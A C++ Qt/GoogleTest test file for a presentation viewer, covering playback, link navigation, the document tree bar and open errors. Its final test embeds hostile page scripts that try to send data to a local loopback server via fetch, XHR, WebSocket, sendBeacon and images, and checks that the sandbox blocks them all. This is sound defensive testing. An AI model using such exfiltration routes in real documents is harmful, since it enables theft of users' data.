#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QLabel>
#include <QProcess>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QToolButton>
#include <QTreeView>

#include <set>

#include "app/pvview/DocumentTreeBar.h"
#include "app/pvview/Viewer.h"
#include "documents/MemorySettingsStore.h"
#include "playback/ui/FullScreenView.h"
#include "model/PVPObjModel.h"
#include "model/stream/StrmPers.h"
#include "support/BrowserTestUtil.h"
#include "support/DialogAnswerer.h"
#include "support/LoopbackServer.h"
#include "support/TestDocument.h"
#include "tree/ui/NodeTreeModel.h"
#include "web/qt/CustomWebBrowser.h"

using namespace pavilo;
using namespace pavilo::testing;

// The viewer plays the shipped sample from its first page and steps on as
// the editor's player does.
TEST(Viewer, PlaysTheSampleFromItsFirstPage)
{
    // The sample's launcher is asked about before the show, once.
    TRecordingAnswerer answerer;
    TAnswererScope scope(&answerer);
    answerer.Answers = {mrDontStart};
    TMemorySettingsStore store;
    TViewer viewer(store);
    QString error;
    ASSERT_TRUE(viewer.Open(QStringLiteral(PAVILO_SAMPLES "/Tour.pvp"), error)) << error.toStdString();
    TFullScreenView* player = viewer.Play();
    ASSERT_NE(player, nullptr);
    ASSERT_EQ(answerer.Messages.size(), 1u);
    EXPECT_EQ(answerer.Messages[0].Text, "This presentation starts these programs: /usr/bin/xdg-open. Start them?");
    ASSERT_TRUE(QTest::qWaitForWindowExposed(player));
    EXPECT_TRUE(QTest::qWaitFor([player] { return player->Revealed(); }, kBrowserTimeoutMs));
    EXPECT_EQ(player->windowTitle(), "Preview - Welcome");
    QTest::keyClick(player->Stage(), Qt::Key_Space);
    if (player->NavigationTimer.isActive())
        player->NavigationTimerFired();
    EXPECT_EQ(player->windowTitle(), "Preview - Main menu");
    QSignalSpy closed(player, &TFullScreenView::Closed);
    player->Action(cmd::FileExit)->trigger();
    EXPECT_EQ(closed.count(), 1);
}

namespace {

QString titleOf(const TNode* node)
{
    return TNodeTreeModel::Caption(node);
}

// The titles under node, each followed by its children's.
void collectTitles(TNode* node, QStringList& titles)
{
    for (int i = 0; i < node->Count(); ++i) {
        titles << titleOf(node->Items(i));
        collectTitles(node->Items(i), titles);
    }
}

// The shipped sample played by the viewer, its launcher refused before the
// show; the first page is on the stage.
class ViewerSampleTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        scope = std::make_unique<TAnswererScope>(&answerer);
        answerer.Answers = {mrDontStart};
        QString error;
        ASSERT_TRUE(viewer.Open(QStringLiteral(PAVILO_SAMPLES "/Tour.pvp"), error)) << error.toStdString();
        player = viewer.Play();
        ASSERT_NE(player, nullptr);
        // Each page loads afresh, so its links are followed as it first shows
        // (a page left waits on as it was, marks and all).
        player->PrepareAhead = false;
        ASSERT_TRUE(QTest::qWaitForWindowExposed(player));
        ASSERT_TRUE(waitUntil([this] { return player->Revealed(); }));
        first = current();
        ASSERT_NE(first, nullptr);
        root = first->Parent();
    }
    void TearDown() override
    {
        if (player)
            player->Action(cmd::FileExit)->trigger();
    }

    TNode* current() { return viewer.CurrentNode().Node(); }
    // Runs the navigation timer as if its 100 ms had passed.
    void settle()
    {
        if (player->NavigationTimer.isActive())
            player->NavigationTimerFired();
    }
    TNode* nodeTitled(const QString& title)
    {
        TNode* found = nullptr;
        root->ForEachNode([&](TNode* n) {
            if (!found && n != root && titleOf(n) == title)
                found = n;
        });
        return found;
    }
    // Puts the page on the stage afresh and waits until its document is
    // complete: the document shown before is marked, so that it is never
    // taken for the new one.
    bool showPage(TNode* page)
    {
        if (player->HeldBrowser())
            evaluate(player->HeldBrowser(), "window.__left = true");
        viewer.CurrentNode().MoveTo(nullptr);
        viewer.CurrentNode().MoveTo(page);
        settle();
        const QString title = titleOf(page);
        return waitUntil([&] {
            return player->Revealed() && player->HeldBrowser() &&
                   evaluate(player->HeldBrowser(),
                            "document.readyState === 'complete' && !window.__left ? document.title : ''")
                           .toString() == title;
        });
    }
    // The links of the page shown: text and centre on the page.
    QVariantList links()
    {
        return evaluate(player->HeldBrowser(),
                        "Array.from(document.links).map(function(a) { var r = a.getBoundingClientRect();"
                        " return [a.textContent, Math.round(r.left + r.width / 2), Math.round(r.top + r.height / 2)]; })")
            .toList();
    }
    // Clicks the page's link as a user does, and answers where the show
    // went (none when it stayed).
    TNode* follow(TNode* page, const QVariantList& link)
    {
        QTest::mouseClick(player->HeldBrowser()->focusProxy(), Qt::LeftButton, {},
                          QPoint(link[1].toInt(), link[2].toInt()));
        waitUntil([&] { return current() != page; }, 10000);
        return current() != page ? current() : nullptr;
    }

    TRecordingAnswerer answerer;
    std::unique_ptr<TAnswererScope> scope;
    TMemorySettingsStore store;
    TViewer viewer{store};
    QPointer<TFullScreenView> player;
    TNode* first = nullptr;
    TNode* root = nullptr;
};

} // namespace

// The viewer has no structure tree: every node of the sample's show must be
// reached from its first page by the show's keys or by the links its pages
// show, clicked in the player; and every link leads somewhere.
TEST_F(ViewerSampleTest, EveryNodeOfTheSampleIsReachedByKeysOrLinks)
{
    std::vector<TNode*> order{first};
    std::set<TNode*> reached{first};
    int linksFollowed = 0;
    for (size_t i = 0; i < order.size(); ++i) {
        TNode* node = order[i];
        std::vector<TNode*> leads;
        for (Qt::Key key : {Qt::Key_Right, Qt::Key_Left, Qt::Key_Home}) {
            viewer.CurrentNode().MoveTo(node);
            QTest::keyClick(player->Stage(), key);
            leads.push_back(current());
        }
        if (node->InheritsFrom(TNodeClass::ncPageNode)) {
            ASSERT_TRUE(showPage(node)) << titleOf(node).toStdString();
            const int count = int(links().size());
            for (int l = 0; l < count; ++l) {
                if (l > 0) {
                    ASSERT_TRUE(showPage(node)) << titleOf(node).toStdString();
                }
                const QVariantList link = links().value(l).toList();
                ASSERT_EQ(link.size(), 3);
                TNode* target = follow(node, link);
                EXPECT_NE(target, nullptr) << "the link '" << link[0].toString().toStdString() << "' of '"
                                           << titleOf(node).toStdString() << "' leads nowhere";
                leads.push_back(target);
                ++linksFollowed;
            }
        }
        for (TNode* lead : leads)
            if (lead && reached.insert(lead).second)
                order.push_back(lead);
    }
    EXPECT_GT(linksFollowed, 0);
    QStringList missed;
    root->ForEachNode([&](TNode* n) {
        if (n != root && !reached.count(n))
            missed << titleOf(n);
    });
    EXPECT_TRUE(missed.isEmpty()) << "not reached: " << missed.join(", ").toStdString();
}

// The viewer's document bar lists the document's nodes, moves the show to
// the one chosen and follows where the show goes.
TEST_F(ViewerSampleTest, TheDocumentBarShowsTheDocumentAndMovesTheShow)
{
    auto* bar = qobject_cast<TDocumentTreeBar*>(player->DocumentBar());
    ASSERT_NE(bar, nullptr);
    EXPECT_FALSE(bar->isVisible());
    player->Action(cmd::FileShowTree)->trigger();
    ASSERT_TRUE(bar->isVisible());
    EXPECT_EQ(bar->x(), 0);
    QStringList labels;
    for (const QLabel* label : bar->findChildren<QLabel*>())
        labels << label->text();
    EXPECT_EQ(labels, QStringList{"Tour"}); // the root bears the file's name

    // Every node, in the document's order, each row open.
    QStringList expected;
    collectTitles(root, expected);
    ASSERT_EQ(expected.size(), 14);
    QStringList rows;
    for (QModelIndex at = bar->Model()->index(0, 0); at.isValid(); at = bar->Tree()->indexBelow(at))
        rows << at.data().toString();
    EXPECT_EQ(rows.join(", ").toStdString(), expected.join(", ").toStdString());
    EXPECT_EQ(bar->Tree()->currentIndex().data().toString(), "Welcome");

    // A click on a row: the show goes there.
    TNode* details = nodeTitled("Details");
    ASSERT_NE(details, nullptr);
    const QRect row = bar->Tree()->visualRect(bar->Model()->IndexOf(details));
    ASSERT_TRUE(row.isValid());
    QTest::mouseClick(bar->Tree()->viewport(), Qt::LeftButton, {}, row.center());
    EXPECT_EQ(current(), details);
    settle();
    EXPECT_EQ(player->windowTitle(), "Preview - Details");

    // The row follows the show's keys.
    QTest::keyClick(player->Stage(), Qt::Key_Space);
    EXPECT_EQ(titleOf(current()), "Notes");
    bar->FollowTimerFired();
    EXPECT_EQ(bar->Tree()->currentIndex().data().toString(), "Notes");

    // Pinned beside the stage, then hidden.
    const int fullStage = player->Stage()->width();
    bar->PinButton()->setChecked(true);
    EXPECT_TRUE(player->DocumentBarPinned());
    EXPECT_LT(player->Stage()->width(), fullStage);
    EXPECT_TRUE(bar->isVisible());
    player->Action(cmd::FileHideTree)->trigger();
    EXPECT_FALSE(bar->isVisible());
    EXPECT_EQ(player->Stage()->width(), fullStage);
}

TEST(Viewer, SaysWhyADocumentCannotBeOpened)
{
    TMemorySettingsStore store;
    TViewer viewer(store);
    QString error;
    EXPECT_FALSE(viewer.Open(QStringLiteral("/nonexistent/Tour.pvp"), error));
    EXPECT_TRUE(error.startsWith("Unable to open file 'Tour.pvp'")) << error.toStdString();
    EXPECT_EQ(viewer.Play(), nullptr);
}

// A restricted presentation whose page reads its own file and tries every
// route out (workers, WebRTC, leaving): neither the viewer's show nor the
// editor's export to PDF lets anything reach the loopback server.
TEST(Viewer, ARestrictedPresentationReachesNothingInTheShowOrItsExport)
{
    TLoopbackServer server;
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    QFile bank(dir.path() + "/bank.txt");
    ASSERT_TRUE(bank.open(QIODevice::WriteOnly));
    bank.write("ACCOUNT 4711");
    bank.close();
    QFile script(QStringLiteral(PAVILO_FIXTURES_DIR "/hostile/unfiltered.js"));
    ASSERT_TRUE(script.open(QIODevice::ReadOnly));
    const std::string page = "<html><head><title>Routes</title></head><body><script>window.LEAK = '" +
                             server.Address().toStdString() + "';</script><script>" + script.readAll().toStdString() +
                             "</script></body></html>";
    const std::string fileName = (dir.path() + "/Mailed.pvp").toStdString();
    TExampleShow show(fileName);
    for (TPageNode* node : {show.A, show.A1, show.A2})
        node->Source().SetText(std::string_view(page));
    // A page of the handout tries the plain routes too, and notes name a
    // picture on the server.
    const std::string leak = "http://" + server.Address().toStdString();
    show.A1->Source().SetText(std::string_view(
        "<html><body><p>Direct routes</p><img src=\"" + leak + "/handout-img\"><script>"
        "fetch('" + leak + "/handout-fetch', {mode: 'no-cors'}).catch(function () {});"
        "try { var x = new XMLHttpRequest(); x.open('GET', '" + leak + "/handout-xhr'); x.send(); } catch (e) {}"
        "try { new WebSocket('ws://" + server.Address().toStdString() + "/handout-ws'); } catch (e) {}"
        "try { navigator.sendBeacon('" + leak + "/handout-beacon', 'x'); } catch (e) {}"
        "</script></body></html>"));
    show.A->OutlineText().SetText("<html><body><p>Notes</p><img src=\"" + leak + "/notes-img\"></body></html>");
    show.Save(fileName);

    {
        TMemorySettingsStore store;
        TViewer viewer(store);
        QString error;
        ASSERT_TRUE(viewer.Open(QString::fromStdString(fileName), error)) << error.toStdString();
        TFullScreenView* player = viewer.Play();
        ASSERT_NE(player, nullptr);
        ASSERT_TRUE(QTest::qWaitFor([player] { return player->Revealed(); }, kBrowserTimeoutMs));
        QTest::qWait(2000);
        // On to the next page: the first one is left.
        QTest::keyClick(player->Stage(), Qt::Key_Space);
        if (player->NavigationTimer.isActive())
            player->NavigationTimerFired();
        QTest::qWait(1500);
        player->Action(cmd::FileExit)->trigger();
        QTest::qWait(1000);
    }

    // The handout one page a sheet with the notes, and four a sheet.
    for (const QStringList& layout : {QStringList{"--with-notes"}, QStringList{"--layout", "4"}}) {
        QProcess exporter;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("XDG_CONFIG_HOME", dir.path() + "/config");
        exporter.setProcessEnvironment(env);
        exporter.start(QStringLiteral(PAVEDIT),
                       QStringList{"--export-pdf", QString::fromStdString(fileName), dir.path() + "/out.pdf"} + layout);
        ASSERT_TRUE(exporter.waitForStarted());
        EXPECT_TRUE(QTest::qWaitFor([&exporter] { return exporter.state() == QProcess::NotRunning; }, 120000));
        EXPECT_EQ(exporter.exitCode(), 0) << exporter.readAllStandardError().toStdString();
        EXPECT_TRUE(QFile::exists(dir.path() + "/out.pdf"));
        QTest::qWait(1000);
    }

    EXPECT_TRUE(server.Log.isEmpty()) << server.Log.left(1500).toStdString();
    EXPECT_TRUE(server.UdpLog.isEmpty()) << server.UdpLog.toHex().left(200).toStdString();
}
